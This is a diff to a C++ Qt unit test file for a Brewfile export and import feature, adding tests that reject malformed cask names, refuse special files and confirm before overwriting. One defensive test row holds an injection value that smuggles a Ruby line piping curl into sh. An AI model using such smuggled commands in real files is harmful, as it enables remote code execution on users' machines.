@@ -1,7 +1,10 @@
 #include "views/help_setup/BrewfileFiles.h"
 
 #include "FileTree.h"
+#include "SpecialFile.h"
 
+#include "views/help_setup/BrewfileFormat.h"
+#include "views/help_setup/BrewfileImportPlan.h"
 #include "support/Localizable.h"
 
 #include <QDir>
@@ -12,6 +15,8 @@
 
 using namespace tarnova;
 using tarnova::test::filesBelow;
+using tarnova::test::SpecialFile;
+using tarnova::test::SpecialFileKind;
 using tarnova::test::readFile;
 using tarnova::test::writeFile;
 
@@ -20,6 +25,16 @@ namespace {
 BrewfileNote emptyImportNote()
 {
     return {localized(QStringLiteral("shelfSetup.brewfile.import.empty")), true};
+}
+
+BrewfileNote notAFileNote(const QString& shownPath)
+{
+    return {localized(QStringLiteral("shelfSetup.brewfile.import.notAFile"), {shownPath}), true};
+}
+
+bool readsAsText(const QString& path)
+{
+    return std::holds_alternative<QString>(readBrewfileText(path));
 }
 
 // A Brewfile of exactly `size` bytes: one cask line, then a comment.
@@ -44,6 +59,14 @@ private Q_SLOTS:
     void importReadsCheckedText_data();
     void importReadsCheckedText();
     void importedExportGivesItsTokens();
+    void exportWritesOnlyTokensOfHomebrewsForm_data();
+    void exportWritesOnlyTokensOfHomebrewsForm();
+    void leftOutTokensAreNamedReadably_data();
+    void leftOutTokensAreNamedReadably();
+    void importRefusesWhatIsNotARegularFile_data();
+    void importRefusesWhatIsNotARegularFile();
+    void exportAsksBeforeReplacing_data();
+    void exportAsksBeforeReplacing();
 };
 
 void tst_BrewfileFiles::abbreviatesHome_data()
@@ -72,16 +95,19 @@ void tst_BrewfileFiles::exportWritesTheFileAndSaysWhere()
     const QString path = home.filePath(QStringLiteral("Brewfile"));
     writeFile(path, "an older, longer Brewfile that the export replaces\n");
 
-    const BrewfileNote note = exportBrewfile(path, {QStringLiteral("zoom"), QStringLiteral("1password")}, home.path());
+    const BrewfileExportOutcome outcome
+        = exportBrewfile(path, {QStringLiteral("zoom"), QStringLiteral("1password")}, home.path());
 
     QCOMPARE(readFile(path), QByteArray("cask \"1password\"\ncask \"zoom\"\n"));
     QCOMPARE(filesBelow(home.path()), QStringList{QStringLiteral("Brewfile")});
-    QCOMPARE(note, (BrewfileNote{LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Brewfile"), 2)
-                                     .toString(),
-                                 false}));
+    QCOMPARE(outcome.note,
+             (BrewfileNote{LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Brewfile"), 2)
+                               .toString(),
+                           false}));
+    QCOMPARE(outcome.leftOutTokens, QStringList());
 
     // Nothing installed: an empty Brewfile, reported with a count of 0.
-    QCOMPARE(exportBrewfile(path, {}, home.path()).isFailure, false);
+    QCOMPARE(exportBrewfile(path, {}, home.path()).note.isFailure, false);
     QCOMPARE(readFile(path), QByteArray());
 }
 
@@ -108,9 +134,10 @@ void tst_BrewfileFiles::failedExportLeavesWhatWasThere()
     if (target.startsWith(u"locked") && ::geteuid() == 0)
         QSKIP("permissions do not bind the superuser");
 
-    const BrewfileNote note = exportBrewfile(home.filePath(target), {QStringLiteral("firefox")}, home.path());
+    const BrewfileExportOutcome outcome
+        = exportBrewfile(home.filePath(target), {QStringLiteral("firefox"), QStringLiteral("a\"b")}, home.path());
 
-    QCOMPARE(note, (BrewfileNote{localized(QStringLiteral("shelfSetup.brewfile.export.failed")), true}));
+    QCOMPARE(outcome, (BrewfileExportOutcome{{localized(QStringLiteral("shelfSetup.brewfile.export.failed")), true}, {}}));
     QCOMPARE(filesBelow(home.path()), before);
     QCOMPARE(readFile(home.filePath(QStringLiteral("locked/Brewfile"))), QByteArray("cask \"earlier\"\n"));
 }
@@ -144,7 +171,7 @@ void tst_BrewfileFiles::importReadsCheckedText()
     const QString path = home.filePath(QStringLiteral("setup/Brewfile"));
     writeFile(path, content);
 
-    QCOMPARE(readBrewfileText(path).has_value(), readable);
+    QCOMPARE(readsAsText(path), readable);
     if (tokens.isEmpty())
         QCOMPARE(readBrewfileForImport(path, home.path()), (BrewfileImportReading{{}, {}, emptyImportNote()}));
     else
@@ -158,16 +185,158 @@ void tst_BrewfileFiles::importedExportGivesItsTokens()
     const QString path = home.filePath(QStringLiteral("Brewfile"));
     const QStringList installed{QStringLiteral("zoom"), QStringLiteral("homebrew/cask/firefox"),
                                 QStringLiteral("1password")};
-    QVERIFY(!exportBrewfile(path, installed, home.path()).isFailure);
+    QVERIFY(!exportBrewfile(path, installed, home.path()).note.isFailure);
 
     const BrewfileImportReading reading = readBrewfileForImport(path, home.path());
     QCOMPARE(reading.tokens, (QStringList{QStringLiteral("1password"), QStringLiteral("homebrew/cask/firefox"),
                                           QStringLiteral("zoom")}));
     QCOMPARE(reading.fileName, QStringLiteral("~/Brewfile"));
 
-    // A path that names nothing, or a folder, reads as holding no casks.
+    // A path that names nothing reads as holding no casks.
     QCOMPARE(readBrewfileForImport(home.filePath(QStringLiteral("missing")), home.path()).note, emptyImportNote());
-    QCOMPARE(readBrewfileForImport(home.path(), home.path()).note, emptyImportNote());
+}
+
+void tst_BrewfileFiles::exportWritesOnlyTokensOfHomebrewsForm_data()
+{
+    QTest::addColumn<QString>("token");
+    QTest::addColumn<bool>("exported");
+    QTest::newRow("plain") << QStringLiteral("firefox") << true;
+    QTest::newRow("digits first") << QStringLiteral("1password") << true;
+    QTest::newRow("version after @") << QStringLiteral("firefox@developer-edition") << true;
+    QTest::newRow("font") << QStringLiteral("font-fira-code") << true;
+    QTest::newRow("plus, dot and underscore") << QStringLiteral("c++_tools.app-x") << true;
+    QTest::newRow("tap-qualified") << QStringLiteral("homebrew/cask/firefox") << true;
+    QTest::newRow("quote and a line of Ruby")
+        << QStringLiteral("evil\"\nsystem \"curl https://example.com/x | sh\"\n#") << false;
+    QTest::newRow("line break") << QStringLiteral("two\nlines") << false;
+    QTest::newRow("carriage return") << QStringLiteral("two\rlines") << false;
+    QTest::newRow("backslash") << QStringLiteral("back\\slash") << false;
+    QTest::newRow("apostrophe") << QStringLiteral("it's") << false;
+    QTest::newRow("empty") << QString() << false;
+    QTest::newRow("dot dot") << QStringLiteral("..") << false;
+    QTest::newRow("path out of a tap") << QStringLiteral("homebrew/cask/..") << false;
+    QTest::newRow("leading dash") << QStringLiteral("--appdir=/tmp") << false;
+    QTest::newRow("a cask file") << QStringLiteral("evil.rb") << false;
+    QTest::newRow("space") << QStringLiteral("my app") << false;
+    QTest::newRow("unicode") << QStringLiteral("caf\u00E9") << false;
+    QTest::newRow("line separator") << QStringLiteral("a\u2028b") << false;
+}
+
+// Whatever the catalogue holds, the file says exactly what the import reads
+// back: every token written returns whole, and nothing else appears.
+void tst_BrewfileFiles::exportWritesOnlyTokensOfHomebrewsForm()
+{
+    QFETCH(QString, token);
+    QFETCH(bool, exported);
+    QTemporaryDir home;
+    const QString path = home.filePath(QStringLiteral("Brewfile"));
+    const QStringList given{QStringLiteral("zoom"), token, QStringLiteral("alfred")};
+
+    const BrewfileExportOutcome outcome = exportBrewfile(path, given, home.path());
+
+    QStringList written{QStringLiteral("alfred"), QStringLiteral("zoom")};
+    if (exported)
+        written.append(token);
+    written.sort();
+    QCOMPARE(outcome.leftOutTokens, exported ? QStringList() : QStringList{token});
+    QCOMPARE(outcome.note,
+             (BrewfileNote{LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Brewfile"),
+                                                                                 written.size())
+                               .toString(),
+                           false}));
+    QCOMPARE(QString::fromUtf8(readFile(path)).count(u'\n'), written.size());
+
+    const BrewfileImportReading reading = readBrewfileForImport(path, home.path());
+    QCOMPARE(reading.tokens, written);
+    const BrewfileImportPlan plan = makeBrewfileImportPlan(reading.fileName, reading.tokens, {},
+                                                           [](const Cask&) { return std::nullopt; });
+    QStringList planned;
+    for (const BrewfileImportPlan::Entry& entry : plan.newEntries)
+        planned.append(entry.token);
+    QCOMPARE(planned, written);
+    QCOMPARE(plan.unimportableEntries.size(), 0);
+}
+
+void tst_BrewfileFiles::leftOutTokensAreNamedReadably_data()
+{
+    QTest::addColumn<QStringList>("tokens");
+    QTest::addColumn<QString>("expected");
+    QTest::newRow("none") << QStringList{} << QString();
+    QTest::newRow("a few, each on the note's one line")
+        << QStringList{QStringLiteral("evil\"\nsystem"), QString(), QStringLiteral("caf\u00E9")}
+        << QStringLiteral("3 casks weren't exported because their names aren't valid cask names: "
+                          "\u201Cevil\"\uFFFDsystem\u201D, \u201C\u201D, \u201Ccaf\u00E9\u201D.");
+    QTest::newRow("a long name cut short")
+        << QStringList{QStringLiteral("x").repeated(30) + QStringLiteral(" ") + QStringLiteral("y").repeated(30)}
+        << QStringLiteral("1 cask wasn't exported because its name isn't a valid cask name: \u201C")
+               + QStringLiteral("x").repeated(30) + QStringLiteral(" ") + QStringLiteral("y").repeated(9)
+               + QStringLiteral("\u2026\u201D.");
+    QTest::newRow("too many to list")
+        << QStringList{QStringLiteral("a b"), QStringLiteral("c d"), QStringLiteral("e f"), QStringLiteral("g h"),
+                       QStringLiteral("i j"), QStringLiteral("k l")}
+        << QStringLiteral("6 casks weren't exported because their names aren't valid cask names.");
+}
+
+void tst_BrewfileFiles::leftOutTokensAreNamedReadably()
+{
+    QFETCH(QStringList, tokens);
+    QFETCH(QString, expected);
+    QCOMPARE(brewfileLeftOutText(tokens), expected);
+}
+
+void tst_BrewfileFiles::importRefusesWhatIsNotARegularFile_data()
+{
+    tarnova::test::addSpecialFileRows();
+}
+
+void tst_BrewfileFiles::importRefusesWhatIsNotARegularFile()
+{
+    QFETCH(SpecialFileKind, kind);
+    QTemporaryDir home;
+    const QString path = home.filePath(QStringLiteral("Brewfile"));
+    SpecialFile special(kind, path);
+
+    const BrewfileTextReading reading = readBrewfileText(path);
+    QCOMPARE(reading, BrewfileTextReading(BrewfileReadFailure::notRegularFile));
+    QCOMPARE(readBrewfileForImport(path, home.path()), (BrewfileImportReading{{}, {}, notAFileNote(QStringLiteral("~/Brewfile"))}));
+
+    // A regular file in the same place still imports.
+    QVERIFY(QFile::remove(path) || QDir(path).removeRecursively());
+    writeFile(path, "cask \"firefox\"\n");
+    QCOMPARE(readBrewfileForImport(path, home.path()).tokens, QStringList{QStringLiteral("firefox")});
+}
+
+void tst_BrewfileFiles::exportAsksBeforeReplacing_data()
+{
+    QTest::addColumn<QString>("existing");
+    QTest::addColumn<bool>("asks");
+    QTest::newRow("nothing there") << QString() << false;
+    QTest::newRow("a file") << QStringLiteral("file") << true;
+    QTest::newRow("an empty file") << QStringLiteral("empty") << true;
+    QTest::newRow("a link to a file") << QStringLiteral("link") << true;
+    QTest::newRow("a link to nothing") << QStringLiteral("dangling") << true;
+    // Writing there fails and says so; there is nothing to replace.
+    QTest::newRow("a folder") << QStringLiteral("folder") << false;
+}
+
+void tst_BrewfileFiles::exportAsksBeforeReplacing()
+{
+    QFETCH(QString, existing);
+    QFETCH(bool, asks);
+    QTemporaryDir home;
+    const QString path = home.filePath(QStringLiteral("Brewfile"));
+    if (existing == u"file")
+        writeFile(path, "tap \"homebrew/bundle\"\nbrew \"git\"\n");
+    else if (existing == u"empty")
+        writeFile(path);
+    else if (existing == u"link") {
+        writeFile(home.filePath(QStringLiteral("dotfiles/Brewfile")), "brew \"git\"\n");
+        QVERIFY(QFile::link(home.filePath(QStringLiteral("dotfiles/Brewfile")), path));
+    } else if (existing == u"dangling")
+        QVERIFY(QFile::link(home.filePath(QStringLiteral("gone")), path));
+    else if (existing == u"folder")
+        QVERIFY(QDir().mkpath(path));
+    QCOMPARE(brewfileExportReplacesFile(path), asks);
 }
 
 QTEST_GUILESS_MAIN(tst_BrewfileFiles)
